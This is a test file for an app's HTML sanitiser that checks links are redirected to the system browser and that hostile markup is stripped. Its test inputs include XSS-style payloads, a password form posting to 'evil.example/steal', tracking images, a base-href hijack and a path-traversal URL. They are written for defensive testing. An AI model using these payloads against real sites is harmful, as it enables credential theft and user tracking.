// @vitest-environment jsdom
// (DOMPurify needs a full DOM: under happy-dom it keeps scripts and handlers)
import { describe, expect, it, vi } from 'vitest';
import { Config } from '../core/Config.ts';
import { cleanOutsideMarkup, linkOwnMarkup, openTappedAddress, tappedAddress } from './outsideMarkup.ts';

/**
 * Parses markup into an element outside the page, so the tests can query the result as a DOM
 * instead of comparing strings.
 */
const mount = (markup: string) => {
  const root = document.createElement('div');
  root.innerHTML = markup;
  return root;
};

/** Where the help centre and the vehicle database lie for the page under test. */
const own = (path: string) => new URL(path, document.baseURI).href;
/**
 * Whole addresses, because a picture that is kept has its `src` rewritten to one, even if the
 * configured service address is relative.
 */
const HELP_PICTURE = own(`${Config.getHelpCentreUrl()}/media/pairing.png`);
const VDB_PICTURE = own(`${Config.getDatabaseApiUrl()}/asset/12/brake.jpg`);

describe('outside markup', () => {
  it.each([
    ['upper-case link', '<A HREF="https://example.com/a">x</A>', 'https://example.com/a'],
    ['single quotes and spaces', "<a  href = 'http://example.com/b' >x</a>", 'http://example.com/b'],
    ['a link with a handler', '<a href="https://example.com/c" onclick="steal()">x</a>', 'https://example.com/c'],
  ])('a %s is rewritten so it opens in the system browser', (_, markup, address) => {
    // The cleaned markup is a string and is parsed once more here, as it would be for display, so
    // the checks see what really ends up in the page.
    const root = mount(cleanOutsideMarkup(markup));
    const link = root.querySelector('a');
    // Without `href` the web view has nothing to load on a tap; the address is left only in the
    // data attribute, where the tap handler looks for it.
    expect(link?.hasAttribute('href')).toBe(false);
    expect(link?.hasAttribute('onclick')).toBe(false);
    expect(link?.getAttribute('data-linktarget')).toBe(address);
    // The parser has already evened out upper case, single quotes and stray spaces, so each
    // spelling yields the same plain address.
    expect(tappedAddress(link, root)).toBe(address);
  });

  it('loses scripts, handlers, frames and script links', () => {
    // The picture comes from the help centre on purpose: it must stay and lose only its `onerror`,
    // while a foreign one would vanish as a whole and prove nothing about the handler.
    const root = mount(
      cleanOutsideMarkup(
        `<p onmouseover="x()">t</p><script>x()</script><img src="${HELP_PICTURE}" onerror="x()"><iframe src="https://evil"></iframe><a href="javascript:x()">j</a>`,
      ),
    );
    expect(root.querySelector('script, iframe, [onmouseover], [onerror]')).toBeNull();
    // The sanitiser has removed the script address, so no `href` was left to move and the tap
    // finds nothing.
    expect(tappedAddress(root.querySelector('a'), root)).toBeNull();
    expect(tappedAddress(root.querySelector('img'), root)).toBe(HELP_PICTURE);
  });

  // hostile markup: what must not survive, and what a tap may still open
  it.each([
    [
      'a form that posts what is typed',
      '<form action="https://evil.example/steal" method="get"><input type="password" name="p"><textarea name="t"></textarea><select><option>a</option></select><button>Send</button></form>',
      'form, input, textarea, select, option, button',
    ],
    [
      'a field outside any form',
      '<input type="image" src="https://evil.example/i.png" formaction="https://evil">',
      'input',
    ],
    [
      'an image map',
      '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/area"></map><img usemap="#m">',
      'map, area, [usemap]',
    ],
    ['a base address', '<base href="https://evil.example/"><a href="x">x</a>', 'base, [data-linktarget]'],
    [
      'plugins',
      '<object data="https://evil.example/o.swf"></object><embed src="https://evil.example/e.swf">',
      'object, embed',
    ],
    [
      'styles',
      '<style>p { background: url(https://evil.example/s.png) }</style><p style="background-image: url(https://evil.example/b.png)">t</p><table background="https://evil.example/t.png"><tr><td>c</td></tr></table>',
      'style, [style], [background]',
    ],
    ['a remote picture', '<img src="https://evil.example/track.png?who=rider">', 'img'],
    ['a protocol-relative picture', '<img src="//evil.example/track.png">', 'img'],
    ['a picture as data', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img'],
    ['a picture set', `<img src="${HELP_PICTURE}" srcset="https://evil.example/2x.png 2x">`, '[srcset]'],
    [
      'a video with a poster',
      '<video poster="https://evil.example/p.png"><source src="https://evil.example/v.mp4"></video>',
      'video, source, [poster]',
    ],
    [
      'a picture element',
      '<picture><source srcset="https://evil.example/p.webp"><img src="https://evil.example/p.png"></picture>',
      'picture, source, img',
    ],
    ['an SVG picture', '<svg><image href="https://evil.example/s.png"></image></svg>', 'svg, image'],
    ['a link address planted as data', '<div data-linktarget="https://evil.example/">x</div>', '[data-linktarget]'],
    [
      'a picture reached by a path out of the help centre',
      `<img src="${Config.getHelpCentreUrl()}/../user/backup/pull-data">`,
      'img',
    ],
  ])('%s does not survive', (_, markup, gone) => {
    const root = mount(cleanOutsideMarkup(markup));
    // The selector names what must be gone, not always the whole element: in the picture set case
    // the image stays and only `srcset` goes. In the last case the address is resolved before it
    // is compared. With a base path of "/help", "/help/../user/backup/pull-data" becomes
    // "/user/backup/pull-data", which no longer starts with "/help/", so the picture is dropped
    // although the host is right.
    expect(root.querySelectorAll(gone)).toHaveLength(0);
    // Also catches an address that survives in an attribute or text the selector does not name.
    expect(root.innerHTML).not.toContain('evil.example');
  });

  it.each([
    ['a script link', 'javascript:alert(1)'],
    ['a data link', 'data:text/html,<script>alert(1)</script>'],
    ['a protocol-relative link', '//evil.example/x'],
    ['a relative link', 'help/other'],
    ['a mail link', 'mailto:a@b.c'],
  ])('%s keeps its text but opens nothing', (_, href) => {
    // The addresses fail at different stages. The sanitiser strips the script link, whereas a mail
    // link passes it and loses its address afterwards, because only whole http and https addresses
    // are kept. "//evil.example/x" and "help/other" have no scheme and fail the same test.
    const root = mount(cleanOutsideMarkup(`<a href="${href}">read</a>`));
    const link = root.querySelector('a');
    expect(link?.textContent).toBe('read');
    expect(link?.hasAttribute('href')).toBe(false);
    expect(link?.hasAttribute('data-linktarget')).toBe(false);
    expect(tappedAddress(link, root)).toBeNull();
  });

  it.each([
    ['the help centre', HELP_PICTURE, `${Config.getHelpCentreUrl()}/media/pairing.png`],
    ['the vehicle database', VDB_PICTURE, `${Config.getDatabaseApiUrl()}/asset/12/brake.jpg`],
  ])('a picture of %s stays, with its whole address for a tap', (_, address, given) => {
    const root = mount(cleanOutsideMarkup(`<p>see</p><img src="${given}" alt="p">`));
    expect(root.querySelector('img')?.getAttribute('src')).toBe(address);
    expect(tappedAddress(root.querySelector('img'), root)).toBe(address);
  });

  it('keeps the text around what it drops', () => {
    // Dropping a form removes its tags and fields but must not swallow the article around it, so
    // the heading before it and the list after it are both checked.
    const root = mount(
      cleanOutsideMarkup(
        '<h2>Pairing</h2><form action="https://evil.example"><p>Sign in again:</p><input name="pw"><button>Go</button></form><ul><li>one</li></ul>',
      ),
    );
    expect(root.querySelector('h2')?.textContent).toBe('Pairing');
    expect(root.querySelector('li')?.textContent).toBe('one');
    expect(root.querySelector('form, input, button')).toBeNull();
  });

  it('opens only web addresses, through the system browser', () => {
    // Replaced by a stub that records the calls, so nothing is opened and the addresses can be
    // compared.
    const open = vi.spyOn(Config, 'openWebLink').mockImplementation(() => undefined);
    const root = mount(
      linkOwnMarkup('<a href="https://example.com/t">t</a><a href="mailto:a@b.c">m</a><span>s</span>'),
    );
    // `linkOwnMarkup` moves the address of both links without filtering, so the mail link does
    // carry one here. It is refused only at the tap, by the web address test.
    const [web, mail] = root.querySelectorAll('a');
    expect(openTappedAddress(web, root)).toBe(true);
    expect(openTappedAddress(mail, root)).toBe(false);
    expect(openTappedAddress(root.querySelector('span'), root)).toBe(false);
    // Compares the full list of calls, which also proves that the two refused taps opened nothing.
    expect(open.mock.calls).toEqual([['https://example.com/t']]);
  });

  it("keeps the app's own markup as it is, but for its links", () => {
    // The markup passes through a parser and back, and without links it must come out character
    // for character the same.
    expect(linkOwnMarkup('<h2>T</h2><ul><li>a</li></ul>')).toBe('<h2>T</h2><ul><li>a</li></ul>');
  });
});
